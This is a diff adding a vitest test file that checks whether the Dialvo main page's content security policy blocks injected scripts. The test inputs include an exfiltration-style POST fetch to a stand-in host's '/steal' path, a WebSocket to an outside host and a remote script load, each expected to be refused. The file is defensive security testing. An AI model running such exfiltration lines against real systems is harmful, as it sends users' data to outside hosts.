@@ -1,0 +1,58 @@
+// The main page's content security policy: an injected script can reach no host but the client core
+// on this machine, and no script from elsewhere runs.
+import { afterAll, beforeAll, describe, expect, it } from "vitest";
+import { buildPages, createTestUser, startDialvo, type RunningDialvo, type TestUser } from "./support";
+
+describe("the main page's policy", () => {
+  let user: TestUser;
+  let dialvo: RunningDialvo;
+  beforeAll(async () => {
+    buildPages();
+    user = createTestUser();
+    dialvo = await startDialvo(user, ["--ComSocketPort:4799"]);
+  });
+  afterAll(async () => {
+    await dialvo?.stop();
+    user?.remove();
+  });
+
+  it.each([
+    ["a request to another host", "connect-src", `fetch("http://192.0.2.1:8080/steal", { method: "POST", body: "x" }).then(() => "sent", () => "refused")`],
+    ["a web socket to another host", "connect-src", `new Promise((resolve) => { try { const ws = new WebSocket("ws://192.0.2.1/"); ws.onerror = () => resolve("refused"); } catch { resolve("refused"); } })`],
+    ["a script from another host", "script-src", `new Promise((resolve) => { const s = document.createElement("script"); s.src = "http://192.0.2.1/x.js"; s.onerror = () => resolve("refused"); s.onload = () => resolve("ran"); document.head.append(s); })`],
+    ["an inline script", "script-src", `new Promise((resolve) => { window.__ran = false; const s = document.createElement("script"); s.textContent = "window.__ran = true"; document.head.append(s); setTimeout(() => resolve(window.__ran ? "ran" : "refused"), 100); })`],
+  ])("refuses %s", async (_name, directive, expression) => {
+    const outcome = await dialvo.mainPage.evaluate(async ({ expression, directive }) => {
+      const violations: string[] = [];
+      const listener = (event: SecurityPolicyViolationEvent) => violations.push(event.effectiveDirective);
+      document.addEventListener("securitypolicyviolation", listener);
+      const result = (await (0, eval)(expression)) as string;
+      await new Promise((resolve) => setTimeout(resolve, 50));
+      document.removeEventListener("securitypolicyviolation", listener);
+      return { result, violations };
+    }, { expression, directive });
+    expect(outcome.result).toBe("refused");
+    // Chromium names the element-level directive ("script-src-elem") that falls back to the one of the policy.
+    expect(outcome.violations.some((violated) => violated.startsWith(directive))).toBe(true);
+  });
+
+  it("lets the page reach the client core's loopback ports", async () => {
+    const violations = await dialvo.mainPage.evaluate(async () => {
+      const seen: string[] = [];
+      const listener = (event: SecurityPolicyViolationEvent) => seen.push(event.blockedURI);
+      document.addEventListener("securitypolicyviolation", listener);
+      // Nothing listens on the port: the requests fail at the network, not at the policy.
+      await fetch("http://127.0.0.1:4799/dialvo/negotiate", { method: "POST" }).catch(() => undefined);
+      await fetch("http://localhost:4799/").catch(() => undefined);
+      await new Promise((resolve) => {
+        const ws = new WebSocket("ws://localhost:4799/dialvo");
+        ws.onerror = resolve;
+        ws.onclose = resolve;
+      });
+      await new Promise((resolve) => setTimeout(resolve, 50));
+      document.removeEventListener("securitypolicyviolation", listener);
+      return seen;
+    });
+    expect(violations).toEqual([]);
+  });
+});
